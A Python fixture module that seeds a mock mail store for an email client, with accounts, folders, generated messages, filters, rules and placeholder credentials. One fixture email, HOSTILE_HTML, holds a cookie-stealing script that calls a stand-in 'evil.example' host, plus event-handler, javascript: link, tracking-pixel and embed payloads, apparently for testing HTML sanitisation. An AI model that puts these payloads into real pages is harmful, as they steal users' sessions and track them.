"""The seeded store: two accounts with nested folders, a busy Work inbox, saved searches, rules
and settings. Everything comes from one seeded random generator; only the dates follow the
clock (or the "now" knob), so "today" is always today."""

import datetime

import samples
from store import Store, rfc3339

WORK_ID = "3f6c2a8e-5b1d-4e7a-9c02-6d8b1e4f7a10"
PERSONAL_ID = "a91d7c35-0e4b-4f28-b6d3-2c5e8f9a1b47"
WORK_SELF = ("Alex Morgan", "alex.morgan@northwind.example")
PERSONAL_SELF = ("Alex Morgan", "alex.morgan@gmail.com")

DEFAULT_SEED = 1729
DEFAULT_INBOX_MESSAGES = 130

PEOPLE = [
    ("Dana Whitfield", "dana.whitfield@northwind.example"),
    (None, "noreply@builds.example"),
    ("", "empty.name@example.org"),
    ("Doe, Jane", "jane.doe@contoso.example"),
    ('Robert "Bob" Lee', "bob.lee@fabrikam.example"),
    ("José Álvarez", "jose.alvarez@ejemplo.example"),
    ("zoë ng", "zoe.ng@example.net"),
    ("Northwind Newsletter", "newsletter@northwind.example"),
    ("Acme Billing", "billing@acme.example"),
    (None, "alerts@monitoring.example"),
    ("Priya Raman", "priya.raman@northwind.example"),
    ("Marcus Chen", "marcus.chen@fabrikam.example"),
    ("Store Receipts", "receipts@store.example"),
]

SUBJECTS = [
    "Quarterly report",
    "Re: Project timeline",
    "Invoice #{n}",
    "Lunch on Friday?",
    "Build {n} failed",
    "Weekly newsletter — issue {n}",
    "Meeting notes",
    "Your receipt from Store",
    "Café order confirmation",
    "Re: Re: Contract draft",
    "Fwd: Slides for Monday",
    "[alerts] Disk usage at {n}%",
    "Welcome to the team",
    "",
    "A rather long subject line that keeps going so that the list has to truncate it somewhere "
    "before the date column",
]

HOSTILE_HTML = (
    "<html><head><script>document.location='https://evil.example/steal?c='+document.cookie"
    "</script></head><body onload=\"steal()\">"
    "<p style=\"color:#333\">Hi Alex,</p>"
    "<p>The quarterly numbers are in. <b>Revenue is up 12%.</b></p>"
    "<img src=\"https://tracker.example.net/pixel.gif?u=alex\" width=\"1\" height=\"1\" alt=\"\">"
    "<p><a href=\"javascript:alert('owned')\">Open the dashboard</a> or "
    "<a href=\"https://dashboard.northwind.example/q3\">the safe link</a>.</p>"
    "<iframe src=\"https://ads.example.net/frame\"></iframe>"
    "<object data=\"https://ads.example.net/movie.swf\"></object>"
    "<embed src=\"https://ads.example.net/clip.swf\">"
    "<p onclick=\"evil()\" onmouseover=\"evil()\">Regards,<br>Dana</p>"
    "</body></html>"
)

NEWSLETTER_HTML = (
    "<html><body><h1>Northwind News</h1>"
    "<img src=\"https://cdn.northwind.example/banner.png\" alt=\"Banner\" width=\"600\">"
    "<p>This week: the new office opens, and the cafeteria menu gets an update.</p>"
    "<ul><li>Office opening on Monday</li><li>Team offsite</li></ul>"
    "<p><a href=\"https://northwind.example/unsubscribe\">Unsubscribe</a></p></body></html>"
)


def small_attachment(rng, n):
    kind = rng.randrange(4)
    if kind == 0:
        return (f"report-{n}.pdf", "application/pdf", samples.pdf(f"Report {n}"))
    if kind == 1:
        colour = (rng.randrange(256), rng.randrange(256), rng.randrange(256))
        return (f"image-{n}.png", "image/png", samples.png(16, 16, colour))
    if kind == 2:
        return (f"notes-{n}.txt", "text/plain",
                samples.text_file([f"Notes {n}", "- first point", "- second point"]))
    return (f"figures-{n}.csv", "text/csv",
            samples.csv_file([["month", "value"], ["Jan", str(n)], ["Feb", str(n * 2)]]))


def body_for(rng, subject, sender_name):
    greeting = (f"Hi Alex,\n\n{subject or 'A quick note'}: details below.\n\n"
                f"Thanks,\n{sender_name or 'me'}")
    kind = rng.choice(["text", "text", "text", "html", "both", "both", "none"])
    html = ("<html><body><p>Hi Alex,</p><p>" + (subject or "A quick note").replace("&", "&amp;")
            .replace("<", "&lt;") + ": details below.</p><p>Thanks</p></body></html>")
    if kind == "text":
        return greeting, None
    if kind == "html":
        return None, html
    if kind == "both":
        return greeting, html
    return None, None


class DateMaker:
    """Today's messages fall between midnight (UTC) and now; older ones go back months."""

    def __init__(self, store, rng):
        self.now = store.now()
        self.rng = rng
        self.midnight = self.now.replace(hour=0, minute=0, second=0)

    def today(self, i, count):
        span = (self.now - self.midnight).total_seconds()
        return rfc3339(self.now - datetime.timedelta(seconds=int(span * (i + 0.5) / (count + 1))))

    def days_ago(self, days, offset_hours=0):
        t = self.midnight - datetime.timedelta(days=days) + datetime.timedelta(
            hours=self.rng.randrange(7, 20), minutes=self.rng.randrange(60))
        tz = datetime.timezone(datetime.timedelta(hours=offset_hours))
        return rfc3339(t.astimezone(tz))


def fill_folder(store, rng, folder, count, me, dates, start_days, incoming=True, today_count=0,
                draft=False):
    for i in range(count):
        person = PEOPLE[rng.randrange(len(PEOPLE))]
        subject = rng.choice(SUBJECTS).replace("{n}", str(rng.randrange(100, 999)))
        if i < today_count:
            date = dates.today(i, today_count)
        else:
            k = i - today_count
            offset = 2 if k % 9 == 4 else (-5 if k % 13 == 7 else 0)
            date = dates.days_ago(start_days + k * 3 // 2 + rng.randrange(2), offset)
        text, html = body_for(rng, subject, person[0])
        if incoming:
            sender = {"name": person[0], "address": person[1]}
            to = [{"name": me[0] if rng.random() < 0.6 else None, "address": me[1]}]
        else:
            sender = {"name": me[0], "address": me[1]}
            to = [] if draft and i == 0 else [{"name": person[0], "address": person[1]}]
        cc = []
        if rng.random() < 0.2:
            other = PEOPLE[rng.randrange(len(PEOPLE))]
            cc.append({"name": other[0], "address": other[1]})
        attachments = []
        if rng.random() < 0.18:
            attachments.append(small_attachment(rng, rng.randrange(1, 99)))
        recent = i < today_count
        store.add_email(
            folder,
            message_id=f"<{store.next_email_id}.{rng.randrange(10**8)}@mail.example>",
            in_reply_to=(f"<{rng.randrange(10**8)}@mail.example>"
                         if subject.startswith("Re:") else None),
            **{"from": sender},
            to=to,
            cc=cc,
            subject=subject,
            body_text=text,
            body_html=html,
            date=date,
            is_read=(not incoming) or rng.random() < (0.3 if recent else 0.85),
            is_flagged=rng.random() < 0.12,
            is_draft=draft,
            attachments=attachments,
        )


def add_inbox_specials(store, inbox, dates, count):
    """The first Work inbox messages (ids 1..5) are fixtures the views' tests rely on."""
    me = {"name": WORK_SELF[0], "address": WORK_SELF[1]}
    specials = [
        dict(**{"from": {"name": "Dana Whitfield", "address": "dana.whitfield@northwind.example"}},
             to=[me], subject="Quarterly numbers", body_html=HOSTILE_HTML, is_read=False,
             message_id="<q3-numbers@northwind.example>"),
        dict(**{"from": {"name": "Priya Raman", "address": "priya.raman@northwind.example"}},
             to=[me, {"name": None, "address": "team@northwind.example"}],
             cc=[{"name": "Marcus Chen", "address": "marcus.chen@fabrikam.example"}],
             subject="Design review materials",
             body_text="Hi Alex,\n\nAttached are the slides, a mock-up and my notes.\n\nPriya",
             is_flagged=True, message_id="<design-review@northwind.example>",
             attachments=[
                 ("design-review.pdf", "application/pdf", samples.pdf("Design review")),
                 ("mockup.png", "image/png", samples.png(32, 24, (40, 110, 200))),
                 ("notes.txt", "text/plain", samples.text_file(["Review notes", "- spacing"])),
             ]),
        dict(**{"from": {"name": "Acme Billing", "address": "billing@acme.example"}},
             to=[{"name": None, "address": WORK_SELF[1]}], subject="Scanned contract and figures",
             body_text="Please find the scanned contract attached.", is_read=True,
             message_id="<contract@acme.example>",
             attachments=[
                 ("scanned-contract.pdf", "application/pdf",
                  samples.pdf("Contract", padding=1_300_000)),
                 ("Übersicht Q1.csv", "text/csv", samples.csv_file([["Q1", "1200"]])),
                 ("it's here.txt", "text/plain", samples.text_file(["quote in the name"])),
             ]),
        dict(**{"from": {"name": "Northwind Newsletter",
                         "address": "newsletter@northwind.example"}},
             to=[], subject="Weekly newsletter — issue 42", body_html=NEWSLETTER_HTML,
             body_text="Northwind News: the new office opens on Monday.", is_read=True),
        dict(**{"from": {"name": None, "address": "alerts@monitoring.example"}},
             to=[me], subject="[alerts] Heartbeat", is_read=False),
    ]
    for i, fields in enumerate(specials[:count]):
        store.add_email(inbox, date=dates.today(i, 14), **fields)


def build(knobs):
    """A fresh store for the reset knobs (already validated by the caller)."""
    store = Store(knobs.get("seed", DEFAULT_SEED), knobs.get("now"))
    store.oauth_listener = knobs.get("oauth_listener")
    store.settings_db = knobs.get("settings_db")
    rng = store.rng
    dates = DateMaker(store, rng)
    accounts = knobs.get("accounts", 2)
    with_folders = knobs.get("folders", True)
    inbox_count = knobs.get("inbox_messages", DEFAULT_INBOX_MESSAGES)
    created = rfc3339(store.now() - datetime.timedelta(days=400))

    if accounts >= 1:
        store.add_account(id=WORK_ID, name="Work", email=WORK_SELF[1],
                          imap_host="imap.northwind.example", imap_port=993, imap_tls=True,
                          smtp_host="smtp.northwind.example", smtp_port=587, smtp_tls=True,
                          username=WORK_SELF[1], auth_method="password", oauth_provider=None,
                          created_at=created, updated_at=created, password="work-password")
    if accounts >= 2:
        store.add_account(id=PERSONAL_ID, name="Personal", email=PERSONAL_SELF[1],
                          imap_host="imap.gmail.com", imap_port=993, imap_tls=True,
                          smtp_host="smtp.gmail.com", smtp_port=465, smtp_tls=True,
                          username=PERSONAL_SELF[1], auth_method="oauth2",
                          oauth_provider="google", created_at=created, updated_at=created,
                          oauth_refresh_token="1//fake-refresh-token")

    if with_folders and accounts >= 1:
        work = {}
        for fid, (name, kind) in enumerate(
                [("INBOX", "Inbox"), ("Sent", "Sent"), ("Drafts", "Drafts"), ("Trash", "Trash"),
                 ("Junk", "Junk"), ("Archive", "Archive"), ("Work", "Custom"),
                 ("Work/Projects", "Custom"), ("Work/Projects/2026", "Custom"),
                 ("Clients/Acme", "Custom")], start=1):
            work[name] = store.add_folder(WORK_ID, name, kind, folder_id=fid)
        n_special = min(inbox_count, 5)
        add_inbox_specials(store, work["INBOX"], dates, n_special)
        fill_folder(store, rng, work["INBOX"], inbox_count - n_special, WORK_SELF, dates, 1,
                    today_count=max(0, 14 - n_special))
        for name, count, incoming, draft in [("Sent", 6, False, False),
                                             ("Drafts", 2, False, True), ("Trash", 3, True, False),
                                             ("Junk", 2, True, False), ("Archive", 5, True, False),
                                             ("Work", 2, True, False),
                                             ("Work/Projects", 4, True, False),
                                             ("Clients/Acme", 3, True, False)]:
            fill_folder(store, rng, work[name], count, WORK_SELF, dates, 3, incoming=incoming,
                        draft=draft)
    if with_folders and accounts >= 2:
        personal = {}
        for fid, (name, kind) in enumerate(
                [("INBOX", "Inbox"), ("INBOX.Sent", "Sent"), ("INBOX.Drafts", "Drafts"),
                 ("INBOX.Trash", "Trash"), ("INBOX.Spam", "Junk"), ("INBOX.Archive", "Archive"),
                 ("INBOX.Receipts", "Custom"), ("INBOX.Receipts.2025", "Custom")], start=101):
            personal[name] = store.add_folder(PERSONAL_ID, name, kind, folder_id=fid)
        for name, count, incoming, draft, today in [
                ("INBOX", 24, True, False, 4), ("INBOX.Sent", 4, False, False, 0),
                ("INBOX.Drafts", 1, False, True, 0), ("INBOX.Trash", 2, True, False, 0),
                ("INBOX.Spam", 3, True, False, 0), ("INBOX.Archive", 3, True, False, 0),
                ("INBOX.Receipts", 5, True, False, 0), ("INBOX.Receipts.2025", 2, True, False, 0)]:
            fill_folder(store, rng, personal[name], count, PERSONAL_SELF, dates, 1,
                        incoming=incoming, today_count=today, draft=draft)

    store.next_folder_id = max(store.next_folder_id, 201)

    since = (store.now() - datetime.timedelta(days=60)).date().isoformat()
    if accounts >= 1:
        store.add_filter(WORK_ID, "Unread from Dana", "all", [
            {"field": "from", "operator": "contains", "value": "dana"},
            {"field": "is_read", "operator": "is", "value": "false"}], created_at=created)
        store.add_filter(WORK_ID, "Flagged or with attachments", "any", [
            {"field": "is_flagged", "operator": "is", "value": "true"},
            {"field": "has_attachments", "operator": "is", "value": "true"}], created_at=created)
        store.add_filter(WORK_ID, "Recent invoices", "all", [
            {"field": "subject", "operator": "contains", "value": "invoice"},
            {"field": "date", "operator": "after", "value": since}], created_at=created)
        store.add_rule(WORK_ID, "Archive newsletters", True, 10, "all",
                       [{"field": "from", "operator": "contains", "value": "newsletter"}],
                       [{"action_type": "move", "value": "6"}], False, created_at=created)
        store.add_rule(WORK_ID, "Star mail from Dana", True, 1, "any",
                       [{"field": "from", "operator": "is",
                         "value": "dana.whitfield@northwind.example"}],
                       [{"action_type": "mark_flagged", "value": ""}], True, created_at=created)
        store.add_rule(WORK_ID, "Clean up read alerts", False, -5, "all",
                       [{"field": "subject", "operator": "contains", "value": "[alerts]"},
                        {"field": "is_read", "operator": "is", "value": "true"}],
                       [{"action_type": "mark_read", "value": ""},
                        {"action_type": "delete", "value": ""}], False, created_at=created)
    if accounts >= 2:
        store.add_filter(PERSONAL_ID, "Receipts", "any", [
            {"field": "from", "operator": "contains", "value": "receipts"},
            {"field": "subject", "operator": "contains", "value": "receipt"}], created_at=created)
        store.add_rule(PERSONAL_ID, "File receipts", True, 0, "any",
                       [{"field": "from", "operator": "contains", "value": "receipts"}],
                       [{"action_type": "move", "value": "107"}], False, created_at=created)

    store.split_pane_mode = knobs.get("split_pane_mode", "off")
    if knobs.get("oauth_credentials", True):
        store.oauth_credentials = {
            "google_client_id": "123456789012-fake.apps.googleusercontent.com",
            "google_client_secret": "GOCSPX-fake-google-secret",
            "microsoft_client_id": "00000000-0000-4000-8000-00000000abcd",
            "microsoft_client_secret": "fake-microsoft-secret",
        }
    store.update_settings = {
        "enabled": True,
        "auto_apply": False,
        "base_url": "https://git.example.org/tessarin/tessarin",
        "train": "release",
        "token": "fake-forge-token",
        "check_interval_hours": 24,
        "last_checked_at": rfc3339(store.now() - datetime.timedelta(hours=3)),
    }
    store.update_check = update_check(store.now())
    return store


def update_check(now):
    """The release the update check finds; its checked_at is the time of each check."""
    return {
        "current_version": "0.1.0",
        "latest_version": "0.2.0",
        "latest_name": "Tessarin 0.2.0",
        "published_at": rfc3339(now - datetime.timedelta(days=2)),
        "release_notes": "- Faster message list\n- Fixes for the compose view",
        "asset_name": "tessarin-0.2.0-x86_64-linux",
        "has_update": True,
    }
